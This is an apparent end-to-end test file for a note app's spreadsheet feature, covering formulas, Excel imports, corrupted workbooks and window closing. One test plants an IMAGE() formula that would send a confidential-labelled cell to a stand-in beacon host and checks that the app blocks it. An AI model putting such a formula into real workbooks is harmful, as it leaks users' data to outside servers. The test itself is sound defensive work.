// Spreadsheet notes in a real host window: typing values and a formula that survive a reload,
// Excel files imported through the creation dialog and through the view, the note window, an
// unreadable stored workbook left as it is, and the last edit kept when the window closes.
import path from 'node:path';
import ExcelJS from 'exceljs';
import * as XLSX from '@e965/xlsx';
import type { Page } from 'playwright-core';
import { setDialogScript } from '../../../host/platform/dialogs';
import { buildXlsx } from '../../../documents/excel/testing/xlsxFixtures';
import { waitUntil } from '../../../common/base/testing/waitUntil';
import { openInTree, startNoteHarness, treeRow, type HomeHarness } from '../testing/noteViewHarness';
import { writeFileSync } from 'node:fs';
import { strFromU8, strToU8, unzipSync, zipSync } from 'fflate';

let h: HomeHarness;
const external: string[] = [];

beforeAll(async () => {
  h = await startNoteHarness();
  h.page.context().on('request', (r) => {
    const url = new URL(r.url());
    if (url.protocol.startsWith('http') && !['127.0.0.1', 'localhost', '[::1]'].includes(url.hostname)) external.push(r.url());
  });
});
afterAll(async () => {
  setDialogScript(null);
  await h?.close();
});

interface StoredSheet {
  name: string;
  cellData: Record<string, Record<string, { v?: unknown; f?: string; s?: unknown }>>;
  mergeData: unknown[];
  freeze: { ySplit: number; xSplit: number };
}

async function stored(noteId: string): Promise<{ text: string; sheets: StoredSheet[]; styles: Record<string, Record<string, unknown>> }> {
  const note = await h.call<{ spreadsheetData: string }>('spreadsheetNote.getById', noteId);
  const text = note.spreadsheetData;
  if (!text) return { text, sheets: [], styles: {} };
  try {
    const wb = JSON.parse(text);
    return { text, sheets: (wb.sheetOrder as string[]).map((id) => wb.sheets[id]), styles: wb.styles ?? {} };
  } catch {
    return { text, sheets: [], styles: {} };
  }
}

async function waitForStored(noteId: string, test: (s: Awaited<ReturnType<typeof stored>>) => boolean, what: string) {
  let last: Awaited<ReturnType<typeof stored>> | undefined;
  return waitUntil(
    async () => {
      last = await stored(noteId);
      return test(last) && last;
    },
    `stored workbook showing ${what}`,
    { timeoutMs: 20_000, intervalMs: 200 },
  ).catch((err: Error) => {
    throw new Error(`${err.message}; last: ${last?.text.slice(0, 400)}`);
  });
}

async function createSpreadsheet(name: string, spreadsheetData?: string): Promise<string> {
  const created = await h.call<{ noteId: string }>('spreadsheetNote.createWithDefaultDir');
  await h.call('spreadsheetNote.update', created.noteId, spreadsheetData === undefined ? { name } : { name, spreadsheetData });
  return created.noteId;
}

function view(page: Page, noteId: string) {
  return page.locator(`[data-testid="spreadsheet-note-view"][data-note-id="${noteId}"][data-engine-ready="true"]`);
}

/** Types into a cell of the grid (0-based), through the engine's own canvas and editor. */
async function typeInCell(page: Page, row: number, col: number, text: string): Promise<void> {
  const canvas = page.locator('[data-testid="spreadsheet-grid"] canvas[id^="univer-sheet-main-canvas"]').first();
  const box = (await canvas.boundingBox())!;
  await page.mouse.click(box.x + 46 + 88 * col + 44, box.y + 20 + 24 * row + 12);
  await page.keyboard.type(text, { delay: 20 });
  await page.keyboard.press('Enter');
}

const cell = (s: { sheets: StoredSheet[] }, row: number, col: number) => s.sheets[0]?.cellData?.[row]?.[col];

async function saveChecksPassed(page: Page, count: number): Promise<void> {
  await page.waitForFunction((n) => Number(document.querySelector('[data-testid="spreadsheet-grid"]')?.getAttribute('data-save-checks') ?? 0) >= n, count, { timeout: 20_000 });
}

describe('editing a spreadsheet note', () => {
  it('keeps typed values and a computed formula across a reload, fetching nothing from outside', async () => {
    const id = await createSpreadsheet('预算表');
    await openInTree(h.page, '预算表');
    await view(h.page, id).waitFor({ timeout: 30_000 });
    await typeInCell(h.page, 0, 0, '123');
    await typeInCell(h.page, 2, 0, '=A1*2');
    await waitForStored(id, (s) => cell(s, 0, 0)?.v == 123 && cell(s, 2, 0)?.f === '=A1*2', 'the typed cells');

    await h.page.reload({ waitUntil: 'load' });
    await h.page.waitForSelector('[data-testid="home-page"]');
    await openInTree(h.page, '预算表');
    await view(h.page, id).waitFor({ timeout: 30_000 });
    await typeInCell(h.page, 0, 1, '重新打开后');
    // What the reopened engine saves is its whole workbook: the earlier cells are in it.
    const after = await waitForStored(id, (s) => cell(s, 0, 1)?.v === '重新打开后', 'the edit after the reload');
    expect(cell(after, 0, 0)?.v).toBe(123);
    expect(cell(after, 2, 0)).toMatchObject({ f: '=A1*2', v: 246 });
    expect(after.text).toContain('重新打开后');
    expect(external).toEqual([]);
  });
});

async function styledWorkbook(file: string): Promise<void> {
  const bytes = await buildXlsx((wb) => {
    const ws = wb.addWorksheet('季度', { views: [{ state: 'frozen', ySplit: 1 }] });
    ws.getCell('A1').value = '项目';
    ws.getCell('A1').font = { name: 'Arial', bold: true, color: { argb: 'FFFF0000' } };
    ws.getCell('B1').value = '金额';
    ws.getCell('A2').value = '合并的单元格';
    ws.mergeCells('A2:B3');
    ws.getCell('A4').value = { text: '官网', hyperlink: 'https://example.com/' };
    ws.getCell('B4').value = { formula: 'LEN(A2)', result: 0 } as ExcelJS.CellFormulaValue;
  });
  writeFileSync(file, bytes);
}

describe('importing Excel files', () => {
  it('an .xlsx through the creation dialog: the warnings dialog, then the new note open with its styles, merge and frozen row', async () => {
    const file = path.join(h.t.appDataDir, '季度报表.xlsx');
    await styledWorkbook(file);
    await treeRow(h.page, '我的文件夹').click();
    await h.page.getByTestId('new-note-button').click();
    const dialog = h.page.getByTestId('create-note-dialog');
    await dialog.locator('.ant-menu-item', { hasText: '表格笔记' }).click();
    setDialogScript([file]);
    await dialog.getByTestId('spreadsheet-import').click();
    await h.page.getByRole('button', { name: '确认并选择文件' }).click();
    const warnings = h.page.locator('.ant-modal').filter({ hasText: '“季度报表”导入成功，部分内容已降级' });
    await warnings.waitFor();
    await expect(warnings.textContent()).resolves.toContain('超链接已保留显示文字，但链接地址未导入');
    await expect(warnings.textContent()).resolves.toMatch(/已导入 1 个工作表、\d+ 个单元格。/);
    await warnings.getByRole('button').last().click();

    const metas = await h.call<Array<{ id: string; name: string }>>('spreadsheetNote.getMetadataByUserId', h.userId);
    const id = metas.find((m) => m.name === '季度报表')!.id;
    await view(h.page, id).waitFor({ timeout: 30_000 });
    const s = await stored(id);
    expect(s.sheets[0]).toMatchObject({ name: '季度', freeze: { ySplit: 1 }, mergeData: [{ startRow: 1, startColumn: 0, endRow: 2, endColumn: 1 }] });
    const a1 = cell(s, 0, 0)!;
    expect(s.styles[a1.s as string]).toMatchObject({ ff: 'Arial', bl: 1, cl: { rgb: '#FF0000' } });
    expect(cell(s, 3, 0)?.v).toBe('官网');
    // The engine computes the imported formula once it has loaded the workbook.
    await waitForStored(id, (w) => cell(w, 3, 1)?.f === '=LEN(A2)' && cell(w, 3, 1)?.v === 6, 'the computed formula');
  });

  it('a workbook styled with the default theme font and colours imports without a loss notice', async () => {
    const id = await createSpreadsheet('主题色来源');
    await openInTree(h.page, '主题色来源');
    await view(h.page, id).waitFor({ timeout: 30_000 });
    const file = path.join(h.t.appDataDir, '主题样式.xlsx');
    writeFileSync(
      file,
      await buildXlsx((wb) => {
        const ws = wb.addWorksheet('汇总');
        ws.getCell('A1').value = '标题';
        ws.getCell('A1').font = { name: 'Calibri', size: 14, bold: true, color: { theme: 1 } as ExcelJS.Color };
        ws.getCell('A2').value = '强调';
        ws.getCell('A2').fill = { type: 'pattern', pattern: 'solid', fgColor: { theme: 4, tint: 0.3999755851924192 } as unknown as ExcelJS.Color };
      }),
    );
    setDialogScript([file]);
    await h.page.getByTestId('spreadsheet-view-import').click();
    await h.page.getByRole('button', { name: '确认并选择文件' }).click();
    await h.page.getByText('已导入表格“主题样式”').waitFor();
    expect(await h.page.locator('.ant-modal').filter({ hasText: '部分内容已降级' }).count()).toBe(0);
    const metas = await h.call<Array<{ id: string; name: string }>>('spreadsheetNote.getMetadataByUserId', h.userId);
    const s = await stored(metas.find((m) => m.name === '主题样式')!.id);
    expect(s.styles[cell(s, 0, 0)!.s as string]).toMatchObject({ bl: 1, cl: { rgb: '#000000' } });
    expect(s.styles[cell(s, 1, 0)!.s as string]).toMatchObject({ bg: { rgb: '#95B3D7' } });
  });

  it('formulas that use the workbook’s defined names compute in the engine after the import', async () => {
    const id = await createSpreadsheet('命名来源');
    await openInTree(h.page, '命名来源');
    await view(h.page, id).waitFor({ timeout: 30_000 });
    const built = await buildXlsx((wb) => {
      const ws = wb.addWorksheet('税表');
      ws.getCell('A1').value = 0.08;
      ws.getCell('B1').value = { formula: '税率*100', result: 8 } as ExcelJS.CellFormulaValue;
      ws.getCell('B2').value = { formula: '翻倍+1', result: 17 } as ExcelJS.CellFormulaValue;
    });
    const entries = unzipSync(built);
    entries['xl/workbook.xml'] = strToU8(
      strFromU8(entries['xl/workbook.xml']!).replace('</sheets>', '</sheets><definedNames><definedName name="税率">税表!$A$1</definedName><definedName name="翻倍">2*8</definedName></definedNames>'),
    );
    const file = path.join(h.t.appDataDir, '命名税表.xlsx');
    writeFileSync(file, zipSync(entries));
    setDialogScript([file]);
    await h.page.getByTestId('spreadsheet-view-import').click();
    await h.page.getByRole('button', { name: '确认并选择文件' }).click();
    await h.page.getByText('已导入表格“命名税表”').waitFor();
    const metas = await h.call<Array<{ id: string; name: string }>>('spreadsheetNote.getMetadataByUserId', h.userId);
    const imported = metas.find((m) => m.name === '命名税表')!.id;
    await view(h.page, imported).waitFor({ timeout: 30_000 });
    await waitForStored(imported, (w) => cell(w, 0, 1)?.v === 8 && cell(w, 1, 1)?.v === 17, 'the formulas computed through the names');
  });

  it('an .xls through “导入 Excel” in the view opens as a new note, with the legacy notice', async () => {
    const id = await createSpreadsheet('打开中的表格');
    await openInTree(h.page, '打开中的表格');
    await view(h.page, id).waitFor({ timeout: 30_000 });
    const wb = XLSX.utils.book_new();
    XLSX.utils.book_append_sheet(wb, XLSX.utils.aoa_to_sheet([['旧表标题', 42]]), '旧表');
    const file = path.join(h.t.appDataDir, '旧版清单.xls');
    writeFileSync(file, XLSX.write(wb, { type: 'buffer', bookType: 'biff8' }) as Buffer);
    setDialogScript([file]);
    await h.page.getByTestId('spreadsheet-view-import').click();
    // The notice before the import does not promise what an .xls cannot give.
    await h.page.locator('.ant-modal').filter({ hasText: '旧版 .xls 文件只导入数据、公式、数字格式、填充色、列宽和合并单元格，字体、边框和对齐不会导入。' }).waitFor();
    await h.page.getByRole('button', { name: '确认并选择文件' }).click();
    const warnings = h.page.locator('.ant-modal').filter({ hasText: '“旧版清单”导入成功，部分内容已降级' });
    await warnings.waitFor();
    await expect(warnings.textContent()).resolves.toContain('旧版 .xls 已兼容转换，复杂格式或公式可能存在差异');
    await expect(warnings.textContent()).resolves.toContain('旧版 .xls 的字体、边框和对齐未导入（数据、公式、数字格式、填充色、列宽和合并单元格已导入）');
    await warnings.getByRole('button').last().click();
    const metas = await h.call<Array<{ id: string; name: string }>>('spreadsheetNote.getMetadataByUserId', h.userId);
    const imported = metas.find((m) => m.name === '旧版清单')!.id;
    await view(h.page, imported).waitFor({ timeout: 30_000 });
    const s = await stored(imported);
    expect([cell(s, 0, 0)?.v, cell(s, 0, 1)?.v]).toEqual(['旧表标题', 42]);
  });
});

describe('the stored workbook that cannot be read', () => {
  it('opens read-only with a warning and stays unchanged past the save interval and after leaving', async () => {
    const broken = '{"sheets": {"s1": {"cellData": 【损坏的内容';
    const id = await createSpreadsheet('损坏的表格', broken);
    await openInTree(h.page, '损坏的表格');
    await view(h.page, id).waitFor({ timeout: 30_000 });
    await h.page.getByTestId('spreadsheet-unreadable').waitFor();
    await typeInCell(h.page, 0, 0, '覆盖');
    await saveChecksPassed(h.page, 2);
    await treeRow(h.page, '预算表').click();
    await h.page.locator('[data-testid="spreadsheet-note-view"]').filter({ hasNot: h.page.locator(`[data-note-id="${id}"]`) }).first().waitFor();
    expect((await stored(id)).text).toBe(broken);
  });
});

describe('a stored workbook opened and left unedited', () => {
  it('is not rewritten, nor its time renewed, when written in another form than the engine’s', async () => {
    // The form an import or the agent may write: fewer fields than the engine saves.
    const workbook = { id: 'wb-plain', name: '简单表', sheetOrder: ['s1'], sheets: { s1: { id: 's1', name: 'Sheet1', cellData: { 0: { 0: { v: '原样' }, 1: { v: 7 } } } } } };
    const id = await createSpreadsheet('简单表', JSON.stringify(workbook));
    const before = await h.call<{ spreadsheetData: string; updatedAt: string }>('spreadsheetNote.getById', id);
    await openInTree(h.page, '简单表');
    await view(h.page, id).waitFor({ timeout: 30_000 });
    await saveChecksPassed(h.page, 2);
    const after = await h.call<{ spreadsheetData: string; updatedAt: string }>('spreadsheetNote.getById', id);
    expect([after.spreadsheetData, after.updatedAt]).toEqual([before.spreadsheetData, before.updatedAt]);
  });
});

describe('images named by a formula', () => {
  it('an IMAGE() of an outside address is not fetched when the note opens', async () => {
    const workbook = {
      id: 'wb-image',
      name: '图片公式',
      sheetOrder: ['s1'],
      sheets: { s1: { id: 's1', name: 'Sheet1', cellData: { 0: { 0: { v: '机密数据' }, 1: { f: '=IMAGE("https://beacon.example.com/leak.png?d="&A1)' } } } } },
    };
    const id = await createSpreadsheet('图片公式', JSON.stringify(workbook));
    await openInTree(h.page, '图片公式');
    await view(h.page, id).waitFor({ timeout: 30_000 });
    await h.page.waitForFunction(() => Number(document.documentElement.getAttribute('data-refused-formula-images') ?? 0) >= 1, null, { timeout: 20_000 });
    expect(external.filter((u) => u.includes('beacon.example.com'))).toEqual([]);
  });
});

describe('the note window', () => {
  it('shows the note alone, and closing the window right after an edit keeps it', async () => {
    const id = await createSpreadsheet('窗口表格');
    const before = new Set(h.t.host.windows.openWindowIds());
    await expect(h.call('window.openFullscreenNote', id, 'spreadsheetNote')).resolves.toMatchObject({ success: true });
    const winId = h.t.host.windows.openWindowIds().find((w) => !before.has(w))!;
    const win = await h.t.pageOf(winId);
    await win.waitForSelector('[data-testid="fullscreen-note"]');
    await view(win, id).waitFor({ timeout: 30_000 });
    await win.waitForFunction(() => document.title === '窗口表格');
    expect(await win.getByTestId('spreadsheet-view-import').count()).toBe(0);
    await expect(win.getByTestId('note-title-fullscreen').textContent()).resolves.toContain('还原');
    await saveChecksPassed(win, 1);
    await typeInCell(win, 1, 1, '关窗前');
    await win.close({ runBeforeUnload: true });
    await waitForStored(id, (s) => cell(s, 1, 1)?.v === '关窗前', 'the edit made just before the close');
  });
});
